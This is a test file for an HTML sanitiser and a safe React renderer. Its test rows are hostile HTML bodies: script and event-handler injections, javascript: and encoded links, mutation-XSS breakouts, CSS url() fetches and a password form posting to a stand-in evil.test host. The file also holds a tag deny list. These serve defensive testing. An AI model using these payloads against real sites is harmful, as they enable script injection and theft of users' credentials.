/*
 * Feeds HTML strings to the sanitiser and compares the exact string that comes back, then parses
 * that string again and checks its elements and attributes against fixed lists. The address and
 * style filters are also called on their own, where a refused address gives null and a fully
 * refused style gives an empty string. The last part renders a body through React with a picture
 * callback and a link callback, and reads both the DOM and what the callbacks received. The
 * rendered tree is unmounted after each test, so a later query does not find old elements.
 */
import { afterEach, describe, expect, it, vi } from 'vitest';
import { cleanup, fireEvent, render } from '@testing-library/react';
import {
  cleanStyle,
  renderSafeHtml,
  safeHttpUrl,
  sanitizeHtml,
  type HtmlPicture,
} from '../../../src/util/html_util';

// The cleaner of server HTML against bodies written to break out of it, and the React form built
// from what is left.

afterEach(() => cleanup());

/** What a cleaned body may still hold, checked on every row. */
function expectHarmless(html: string) {
  // The string is parsed a second time because markup can change meaning between being written out
  // and read back, so the checks look at the resulting elements and not at the text. Script
  // elements set through innerHTML do not run.
  const box = document.createElement('div');
  box.innerHTML = html;
  for (const el of Array.from(box.querySelectorAll('*'))) {
    // tagName is upper case for HTML elements but keeps its own case for SVG and MathML, so it is
    // lowered before the lookup.
    expect([
      'script',
      'style',
      'iframe',
      'frame',
      'object',
      'embed',
      'form',
      'input',
      'button',
      'svg',
      'math',
      'meta',
      'link',
      'base',
      'video',
      'audio',
    ]).not.toContain(el.tagName.toLowerCase());
    for (const attr of Array.from(el.attributes)) {
      // An allow list: an attribute the sanitiser newly lets through fails here until its name is
      // added.
      expect(['href', 'src', 'alt', 'title', 'data-key', 'style', 'colspan', 'rowspan']).toContain(attr.name);
      // Wants an absolute web address with some host: an empty value, a relative path or a third
      // slash right after the first two fails.
      if (attr.name === 'href' || attr.name === 'src') expect(attr.value).toMatch(/^https?:\/\/[^/]/);
      // Matches parts of words in either case, so "image" also catches background-image and
      // image-set.
      if (attr.name === 'style') expect(attr.value).not.toMatch(/url|image|expression|position|z-index|@/i);
    }
  }
}

/**
 * Rows are name, body and the exact string expected back. Script, iframe, form and svg vanish with
 * their contents, while a refused attribute goes alone: a link with a bad href stays as a bare
 * element with its text. In the entity row the parser decodes the address before it can be
 * checked, so &#106; has already become the letter j. In the noscript row the outer element goes
 * but its child paragraph stays, without the title.
 */
const hostile: Array<[string, string, string]> = [
  ['script', '<script>alert(1)</script><p>正文</p>', '<p>正文</p>'],
  ['script split over an attribute', '<p title="</style><script>alert(1)</script>">标题</p>', '<p>标题</p>'],
  [
    'onerror on a picture',
    '<img src="http://img.test/a.png" onerror="alert(1)" data-key="0">',
    '<img src="http://img.test/a.png" data-key="0">',
  ],
  ['relative picture address', '<img src="x" onerror="alert(1)">', '<img>'],
  ['data: picture', '<img src="data:image/svg+xml,<svg onload=alert(1)>">', '<img>'],
  [
    'srcset',
    '<img srcset="https://evil.test/a.png 2x" src="http://img.test/b.png">',
    '<img src="http://img.test/b.png">',
  ],
  [
    'data-key that is no integer',
    '<img src="http://img.test/a.png" data-key="1;alert(1)">',
    '<img src="http://img.test/a.png">',
  ],
  ['iframe', '<p>前</p><iframe src="https://evil.test"></iframe><p>后</p>', '<p>前</p><p>后</p>'],
  ['frameset', '<frameset><frame src="https://evil.test"></frameset>', ''],
  ['javascript: link', '<a href="javascript:alert(1)">点我</a>', '<a>点我</a>'],
  ['javascript: with a tab and capitals', '<a href=" JaVa&#x09;ScRiPt:alert(1)">点我</a>', '<a>点我</a>'],
  ['entity-encoded javascript:', '<a href="&#106;avascript:alert(1)">点我</a>', '<a>点我</a>'],
  [
    'data: link',
    '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">点我</a>',
    '<a>点我</a>',
  ],
  ['protocol-relative link', '<a href="//evil.test/x">点我</a>', '<a>点我</a>'],
  ['app scheme link', '<a href="weixin://dl/business">点我</a>', '<a>点我</a>'],
  [
    'event handler and target on a web link',
    '<a href="https://ok.test/a" target="_blank" onclick="steal()">好</a>',
    '<a href="https://ok.test/a">好</a>',
  ],
  ['svg onload', '<svg onload="alert(1)"><circle r="9"></circle></svg><p>图</p>', '<p>图</p>'],
  ['svg script', '<svg><script>alert(1)</script><a xlink:href="javascript:alert(1)">x</a></svg>', ''],
  [
    'style with url()',
    '<p style="background: url(https://evil.test/t.gif); color: red">字</p>',
    '<p style="color: red">字</p>',
  ],
  [
    'background-image and image-set',
    '<div style="background-image: image-set(\'https://evil.test/a.png\' 1x); font-weight: bold">字</div>',
    '<div style="font-weight: bold">字</div>',
  ],
  [
    'list-style picture',
    '<ul style="list-style: url(https://evil.test/dot.png)"><li>一</li></ul>',
    '<ul><li>一</li></ul>',
  ],
  ['style expression', '<p style="color: expression(alert(1))">字</p>', '<p>字</p>'],
  [
    'overlay over the app',
    '<div style="position: fixed; top: 0; left: 0; z-index: 9999; color: #ffffff">假登录</div>',
    '<div style="color: rgb(255, 255, 255)">假登录</div>',
  ],
  [
    'style element with @import',
    '<style>@import url(https://evil.test/x.css); p { background: url(x) }</style><p>段</p>',
    '<p>段</p>',
  ],
  [
    'form',
    '<form action="https://evil.test/steal"><input name="pwd" type="password"><button>提交</button></form><p>后</p>',
    '<p>后</p>',
  ],
  ['meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.test"><p>段</p>', '<p>段</p>'],
  [
    'link and base',
    '<link rel="stylesheet" href="https://evil.test/x.css"><base href="https://evil.test/"><p>段</p>',
    '<p>段</p>',
  ],
  [
    'object and embed',
    '<object data="https://evil.test/x.swf"></object><embed src="https://evil.test/x.swf"><p>段</p>',
    '<p>段</p>',
  ],
  [
    'video with a poster',
    '<video src="https://evil.test/v.mp4" poster="https://evil.test/p.png"></video><p>段</p>',
    '<p>段</p>',
  ],
  ['id and class clobbering', '<p id="root" class="adm-mask" name="navigatorKey">段</p>', '<p>段</p>'],
  [
    'noscript attribute break-out',
    '<noscript><p title="</noscript><img src=x onerror=alert(1)>"></p></noscript>',
    '<p></p>',
  ],
  [
    'math mutation',
    '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)></style></mglyph></table></mtext></math>',
    '',
  ],
  ['template', '<template><img src=x onerror=alert(1)></template><p>段</p>', '<p>段</p>'],
];

describe('sanitizeHtml', () => {
  it.each(hostile)('%s', (_name, body, expected) => {
    const clean = sanitizeHtml(body);
    expect(clean).toBe(expected);
    // Runs although the output already equals the expected string, so a row whose expected value
    // itself held a forbidden element or attribute would still fail.
    expectHarmless(clean);
  });

  it('keeps an ordinary article body as it is', () => {
    const body =
      '<h3>入住前</h3><p style="text-indent: 2em">提前一天与房东<strong>确认</strong>到店时间。</p>' +
      '<p style="text-align: center"><img src="http://127.0.0.1:8610/img/a.jpg" data-key="0" alt="湖景"></p>' +
      '<table><tbody><tr><td colspan="2">溪景双床</td></tr></tbody></table>';
    // toBe compares the text, so attribute order, quoting and a style without a closing semicolon
    // all have to survive being parsed and written out again.
    expect(sanitizeHtml(body)).toBe(body);
  });
});

describe('safeHttpUrl and cleanStyle', () => {
  // %j prints the values as JSON, so blanks and null show in the titles. The second row shows what
  // an accepted address goes through: spaces trimmed, scheme and host in lower case. Addresses
  // without a scheme are refused, not resolved against the page.
  it.each([
    ['https://ok.test/a?b=1#c', 'https://ok.test/a?b=1#c'],
    ['  HTTP://OK.test/a  ', 'http://ok.test/a'],
    ['javascript:alert(1)', null],
    ['data:text/html,x', null],
    ['//ok.test/a', null],
    ['/help.html', null],
    ['file:///etc/passwd', null],
    ['http://', null],
    ['', null],
  ])('%j → %j', (url, expected) => {
    expect(safeHttpUrl(url)).toBe(expected);
  });

  it('keeps the looks, drops what positions, layers or fetches', () => {
    // Values come back normalised: #cc0044 becomes rgb(204, 0, 68) because hex cc is 204 and 44 is
    // 68, and "margin: 0 auto" is spread over four sides with 0 as 0px. The font and background
    // shorthands are dropped whole, so the red beside the url goes too. The size marked !important
    // stays but loses the mark.
    expect(
      cleanStyle(
        'color: #cc0044; margin: 0 auto; font: bold 12px/2 serif; background: url(x.png) red; font-size: 14px !important',
      ),
    ).toBe(
      'color: rgb(204, 0, 68); margin-top: 0px; margin-right: auto; margin-bottom: 0px; margin-left: auto; font-size: 14px',
    );
    // With no declaration left the result is an empty string, not null as for a refused address.
    expect(
      cleanStyle('position: absolute; transform: scale(9); behavior: url(x.htc); font: bold 12px serif'),
    ).toBe('');
    // A semicolon inside quotes or brackets does not end a declaration.
    expect(cleanStyle('color: red; background-color: rgb(1, 2, 3); border-color: "x;position:fixed"')).toBe(
      'color: red; background-color: rgb(1, 2, 3)',
    );
  });
});

describe('renderSafeHtml', () => {
  const body =
    '<p onclick="steal()">看<a href="https://ok.test/more" onmouseover="steal()">更多</a>和<a href="javascript:steal()">这里</a></p>' +
    '<img src="http://img.test/0.png" data-key="1" onerror="steal()" alt="甲"><img src="nowhere.png" data-key="2"><img src="http://img.test/2.png">' +
    '<table><tbody>\n  <tr>\n    <td rowspan="2" colspan="x">格</td>\n  </tr>\n</tbody></table>';

  function draw() {
    const pictures: HtmlPicture[] = [];
    const openLink = vi.fn<(url: string) => void>();
    // Set before render, so that warnings raised while drawing are counted.
    const errors = vi.spyOn(console, 'error');
    const view = render(
      <div data-testid="body">
        {renderSafeHtml(body, {
          openLink,
          renderPicture: (p) => {
            // Recording the calls means a picture drawn twice would show as an extra entry when
            // the list is compared.
            pictures.push(p);
            return <span data-picture={p.order}>{p.src}</span>;
          },
        })}
      </div>,
    );
    return { pictures, openLink, errors, root: view.getByTestId('body') };
  }

  it('draws pictures through the caller and links through the opener, with no handler of the body left', () => {
    const { pictures, openLink, errors, root } = draw();
    // The picture without a web address is left out; the others keep their order and keys.
    expect(pictures).toEqual([
      { src: 'http://img.test/0.png', key: 1, alt: '甲', order: 0 },
      { src: 'http://img.test/2.png', key: null, alt: '', order: 1 },
    ]);
    const links = Array.from(root.querySelectorAll('a'));
    expect(links.map((a) => a.getAttribute('href'))).toEqual(['https://ok.test/more', null]);
    for (const el of Array.from(root.querySelectorAll('*'))) {
      // React keeps its click listeners at the root and not as attributes, so an attribute
      // starting with "on" could only have been copied from the body.
      expect(Array.from(el.attributes).filter((a) => a.name.startsWith('on'))).toEqual([]);
    }
    // Built by hand so that defaultPrevented can be read afterwards. It must bubble, because React
    // listens at the root container, and be cancelable, because preventDefault has no effect
    // otherwise.
    const click = new MouseEvent('click', { bubbles: true, cancelable: true });
    links[0].dispatchEvent(click);
    expect(click.defaultPrevented).toBe(true);
    expect(openLink).toHaveBeenCalledWith('https://ok.test/more');
    // The link without an href must not reach the opener. The count of one belongs to the first
    // link's click, so this click has to come after it.
    fireEvent.click(links[1]);
    expect(openLink).toHaveBeenCalledTimes(1);
    // Table whitespace is not drawn, so React has nothing to warn about; a bad span is dropped.
    expect(root.querySelector('td')?.getAttribute('rowspan')).toBe('2');
    expect(root.querySelector('td')?.hasAttribute('colspan')).toBe(false);
    // Checked last, so it covers the clicks as well as the drawing.
    expect(errors).not.toHaveBeenCalled();
  });
});
